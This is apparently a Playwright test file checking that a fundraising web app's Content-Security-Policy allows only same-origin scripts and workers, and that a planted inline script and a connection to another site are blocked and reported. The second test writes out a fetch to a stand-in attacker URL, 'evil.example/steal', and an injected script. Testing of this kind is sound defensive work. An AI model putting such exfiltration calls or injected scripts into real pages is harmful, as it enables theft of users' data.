// The app under the Content-Security-Policy the service sends with its page: it runs, shows the
// website and the form in its frames, and what the policy forbids is blocked and reported (the
// harness fails any test file whose pages broke the policy).
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import type { Browser } from 'playwright-core';

import { APP_URL, errorsOf, launchBrowser, openApp, takeCspViolations } from './harness';

let browser: Browser;
before(async () => {
  browser = await launchBrowser();
});
after(() => browser.close());

describe('the app page’s policy', () => {
  test('comes with the page, and the app runs under it: the website and the form in frames', async () => {
    let policy: string | undefined;
    // The listener is attached before the app loads, because the policy is a header of the page's
    // own response; attached once openApp had returned, it would miss that response and policy
    // would stay undefined.
    const page = await openApp(browser, {
      before: (p) =>
        Promise.resolve(
          p.on('response', (response) => {
            // Scripts, pictures and frames raise the same event, so only the response at exactly
            // APP_URL counts.
            if (response.url() === APP_URL) policy = response.headers()['content-security-policy'];
          }),
        ),
    });
    // The pattern takes the directive whole, up to the next ";" or the end, so script-src 'self'
    // 'unsafe-inline' would not match. A missing header becomes an empty text and fails here too.
    assert.match(policy ?? '', /(^|; )script-src 'self'(;|$)/);
    assert.match(policy ?? '', /(^|; )worker-src 'self'(;|$)/);
    await page.frameLocator('iframe').getByRole('heading', { name: 'Lumo筹' }).waitFor();
    await page.getByTestId('startup.bar').getByRole('button', { name: '发起筹款' }).click();
    await page.frameLocator('iframe').getByRole('button', { name: '提交登记' }).waitFor();
    assert.deepEqual(errorsOf(page), []);
    await page.context().close();
  });

  test('an inline script and a connection to another site are blocked and reported', async () => {
    const page = await openApp(browser);
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      // An allowed inline script runs the moment it is appended, so the flag would already be set
      // when it is read below.
      script.textContent = 'window.__planted = true;';
      document.body.append(script);
      try {
        await fetch('http://evil.example/steal');
      } catch {
        // blocked
      }
      // Violation reports are delivered asynchronously; the pause lets them arrive before they are
      // taken.
      await new Promise((resolve) => setTimeout(resolve, 200));
      return (window as unknown as { __planted?: boolean }).__planted === true;
    });
    assert.equal(ran, false, 'the planted script did not run');
    const reported = takeCspViolations(page).join('\n');
    assert.match(reported, /script-src/);
    assert.match(reported, /connect-src blocked http:\/\/evil\.example\/steal/);
    assert.deepEqual(errorsOf(page), []);
    await page.context().close();
  });
});
